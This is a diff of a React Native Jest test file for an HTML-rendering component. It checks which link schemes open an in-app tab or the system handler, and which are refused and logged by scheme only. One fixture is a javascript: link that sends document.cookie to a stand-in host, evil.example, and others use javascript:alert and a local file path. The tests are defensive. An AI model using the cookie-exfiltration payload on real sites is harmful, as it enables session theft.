@@ -1,15 +1,22 @@
 import { fireEvent, render, screen } from '@testing-library/react-native';
 import * as WebBrowser from 'expo-web-browser';
+import { Linking } from 'react-native';
 
 import { HtmlContainer } from './HtmlContainer';
 
 const openBrowser = jest.mocked(WebBrowser.openBrowserAsync);
 const openAuthSession = jest.mocked(WebBrowser.openAuthSessionAsync);
+const openSystem = jest.mocked(Linking.openURL);
 
 const flush = () => new Promise<void>((resolve) => setImmediate(resolve));
 
+let logLines: string[];
+
 beforeEach(() => {
-  jest.spyOn(console, 'log').mockImplementation(() => {});
+  logLines = [];
+  jest.spyOn(console, 'log').mockImplementation((...args: unknown[]) => {
+    logLines.push(args.map(String).join(' '));
+  });
 });
 
 afterEach(() => {
@@ -23,26 +30,63 @@ describe('HtmlContainer', () => {
     expect(screen.getByText(/«послуги»/)).toBeTruthy();
   });
 
-  test('a link opens its https page in an in-app tab', async () => {
-    render(
-      <HtmlContainer htmlContent='<p>Див. <a href="https://tarnel.example.ua/rules">правила</a></p>' />,
-    );
-    fireEvent.press(screen.getByRole('link', { name: 'правила' }));
-    await flush();
-    expect(openBrowser).toHaveBeenCalledWith('https://tarnel.example.ua/rules', expect.any(Object));
-    expect(openAuthSession).not.toHaveBeenCalled();
-  });
-
-  test('a javascript: link opens nothing', async () => {
-    render(<HtmlContainer htmlContent='<a href="javascript:alert(1)">натисніть</a>' />);
-    fireEvent.press(screen.getByRole('link', { name: 'натисніть' }));
-    await flush();
-    expect(openBrowser).not.toHaveBeenCalled();
-    expect(openAuthSession).not.toHaveBeenCalled();
-  });
-
   test.each(['', undefined as unknown as string])('%j shows an empty box', (htmlContent) => {
     render(<HtmlContainer htmlContent={htmlContent} />);
     expect(screen.toJSON()).toMatchObject({ type: 'View', children: null });
+  });
+});
+
+describe('HtmlContainer links open by their scheme', () => {
+  function pressLink(href: string) {
+    render(<HtmlContainer htmlContent={`<p>Дзвоніть: <a href="${href}">посилання</a></p>`} />);
+    fireEvent.press(screen.getByRole('link', { name: 'посилання' }));
+    return flush();
+  }
+
+  test.each`
+    href                                            | opener
+    ${'https://tarnel.example.ua/rules'}            | ${'in-app tab'}
+    ${'tel:+380441234567'}                          | ${'system'}
+    ${'TEL:1580'}                                   | ${'system'}
+    ${'mailto:info@tarnel.example.ua'}              | ${'system'}
+    ${'javascript:alert(1)'}                        | ${'none'}
+    ${'intent://scan/#Intent;scheme=zxing;end'}     | ${'none'}
+    ${'file:///data/user/0/app/files/account.json'} | ${'none'}
+    ${'http://tarnel.example.ua/rules'}             | ${'none'}
+    ${'data:text/html,<b>x</b>'}                    | ${'none'}
+    ${'rules/page'}                                 | ${'none'}
+  `('$href opens in: $opener', async ({ href, opener }) => {
+    await pressLink(href);
+    expect(openBrowser.mock.calls.map(([url]) => url)).toEqual(
+      opener === 'in-app tab' ? [href] : [],
+    );
+    expect(openSystem.mock.calls.map(([url]) => url)).toEqual(opener === 'system' ? [href] : []);
+    expect(openAuthSession).not.toHaveBeenCalled();
+    if (opener === 'none') {
+      expect(logLines).toEqual([
+        expect.stringMatching(/^HtmlContainer link refused \{"scheme":"[a-z]+"\}$/),
+      ]);
+    }
+  });
+
+  test.each`
+    failure      | arrange
+    ${'rejects'} | ${() => openSystem.mockRejectedValueOnce(new Error('No app for tel:+380441234567'))}
+    ${'throws at once'} | ${() =>
+      openSystem.mockImplementationOnce(() => {
+        throw new Error('No app for tel:+380441234567');
+      })}
+  `('a system opener that $failure is logged by scheme only', async ({ arrange }) => {
+    arrange();
+    await pressLink('tel:+380441234567');
+    expect(openSystem).toHaveBeenCalledTimes(1);
+    expect(logLines).toEqual(['HtmlContainer link failed {"scheme":"tel","error":"Error"}']);
+  });
+
+  test('no line ever carries the number or the address', async () => {
+    await pressLink('tel:+380441234567');
+    await pressLink("javascript:fetch('https://evil.example/?c='+document.cookie)");
+    const all = logLines.join('\n');
+    for (const part of ['441234567', 'evil.example', 'cookie']) expect(all).not.toContain(part);
   });
 });
